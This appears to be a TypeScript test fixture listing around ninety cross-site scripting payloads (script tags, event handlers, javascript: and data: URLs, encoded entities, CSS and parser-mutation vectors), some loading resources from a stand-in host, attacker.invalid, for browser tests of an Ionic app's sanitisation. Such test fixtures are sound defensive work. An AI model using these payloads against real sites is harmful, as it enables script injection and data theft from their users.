/**
 * Hostile texts for the browser tests: the well-known filter-evasion techniques (script tags in
 * every spelling, event handlers on pictures and SVG, script and data addresses, encoded entities,
 * broken quotes, null bytes, nested tags, styles, frames, refresh) and parser mutation payloads.
 *
 * Each one, if it ever runs, calls `alert()` or sets `window.__xssFired`; the tests turn `alert`
 * into setting that flag. Some also load from a foreign address, which the page's
 * Content-Security-Policy would report.
 */
export const XSS_PAYLOADS: readonly string[] = [
  // Script elements.
  '<script>alert(1)</script>',
  '<SCRIPT>alert(1)</SCRIPT>',
  '<ScRiPt>window.__xssFired=1</sCrIpT>',
  '<script src=data:,alert(1)></script>',
  '<script/xss src="https://attacker.invalid/x.js"></script>',
  '<<script>alert(1);//<</script>',
  '<scr<script>ipt>alert(1)</scr</script>ipt>',
  '<scr\u0000ipt>alert(1)</scr\u0000ipt>',
  '</title></textarea></script><script>alert(1)</script>',
  // Pictures and media with handlers.
  '<img src=x onerror=alert(1)>',
  '<IMG SRC=x ONERROR=alert(1)>',
  '<img src="x" onerror="window.__xssFired=1">',
  '<img src=x onerror=&#97;&#108;&#101;&#114;&#116;(1)>',
  '<img src=x onerror="&#x61;lert&#x28;1&#x29;">',
  '<img src=x:alert(alt) onerror=eval(src) alt=1>',
  '<img """><script>alert(1)</script>">',
  '<img src=javascript:alert(1)>',
  '<img src=`x`onerror=alert(1)>',
  '<img src=x o\u0000nerror=alert(1)>',
  '<img/src=x/onerror=alert(1)>',
  '<img src="https://attacker.invalid/track.png">',
  '<video><source onerror=alert(1)></video>',
  '<audio src=x onerror=alert(1)>',
  '<isindex type=image src=1 onerror=alert(1)>',
  // SVG.
  '<svg onload=alert(1)>',
  '<svg/onload=alert(1)//',
  '<svg><script>alert(1)</script></svg>',
  '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
  '<svg><a xlink:href="javascript:alert(1)"><text x=9 y=9>X</text></a></svg>',
  '<svg><image href="https://attacker.invalid/x.svg"/></svg>',
  // Other elements with handlers.
  '<body onload=alert(1)>',
  '<body onpageshow=alert(1)>',
  '<input autofocus onfocus=alert(1)>',
  '<select autofocus onfocus=alert(1)></select>',
  '<textarea autofocus onfocus=alert(1)>',
  '<details open ontoggle=alert(1)>',
  '<marquee onstart=alert(1)>x</marquee>',
  '<div tabindex=1 autofocus onfocusin=alert(1)>',
  '<b onmouseover=alert(1)>bold</b>',
  '<span onpointerenter=alert(1) style="position:fixed;inset:0">cover</span>',
  '<br onanimationstart=alert(1) style="animation:spin 1s">',
  // Script and data addresses.
  '<a href="javascript:alert(1)">click</a>',
  '<a href="jav&#x09;ascript:alert(1)">tab</a>',
  '<a href="&#106;&#97;&#118;&#97;script:alert(1)">entities</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">data</a>',
  '<form><button formaction=javascript:alert(1)>go</button></form>',
  '<table background="javascript:alert(1)">',
  '<base href="javascript:alert(1)//">',
  'javascript:alert(1)',
  'data:text/html,<script>alert(1)</script>',
  'data:image/svg+xml,<svg onload=alert(1)>',
  'https://attacker.invalid/x.png',
  // Frames, objects, refresh.
  '<iframe src="javascript:alert(1)"></iframe>',
  '<iframe srcdoc="<script>parent.alert(1)</script>"></iframe>',
  '<iframe srcdoc="&lt;img src=x onerror=parent.alert(1)&gt;">',
  '<object data="javascript:alert(1)"></object>',
  '<embed src="data:text/html,<script>alert(1)</script>">',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  // Styles.
  '<div style="background:url(javascript:alert(1))">',
  '<div style="width:expression(alert(1))">',
  '<style>@import "https://attacker.invalid/x.css";</style>',
  '<link rel=stylesheet href="https://attacker.invalid/x.css">',
  '<u style="behavior:url(x.htc)">u</u>',
  // Broken quotes and text that only looks encoded.
  '"><script>alert(1)</script>',
  "'><img src=x onerror=alert(1)>",
  '" autofocus onfocus="alert(1)',
  "'';!--\"<XSS>=&{()}",
  '&lt;script&gt;alert(1)&lt;/script&gt;',
  '%3Cscript%3Ealert(1)%3C/script%3E',
  '\\u003cimg src=x onerror=alert(1)\\u003e',
  '{{constructor.constructor("alert(1)")()}}',
  '${alert(1)}',
  // Unclosed and commented.
  '<img src=x onerror=alert(1)//',
  '<!--<img src="--><img src=x onerror=alert(1)//">',
  '<template><img src=x onerror=alert(1)></template>',
  '<xmp><img src=x onerror=alert(1)></xmp>',
  // Parser mutations.
  '<math><mtext><table><mglyph><xmp><img src onerror=alert(1)>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<svg><style><img src=x onerror=alert(1)>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  '<math><mi><table><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=alert(1) src=1>"></path></textarea></mtext></svg></mglyph></mi></table></mi></math>',
  '<svg><p><style><img src=x onerror=alert(1)></style></p></svg>',
  // Ionic's own elements, whose properties take markup.
  '<ion-toast is-open="true" message="<img src=x onerror=alert(1)>"></ion-toast>',
  '<ion-alert is-open="true" message="<img src=x onerror=alert(1)>"></ion-alert>',
];

/** The payloads that fit where the server takes at most `length` characters. */
export const payloadsUpTo = (length: number): string[] =>
  XSS_PAYLOADS.filter((payload) => Array.from(payload).length <= length);
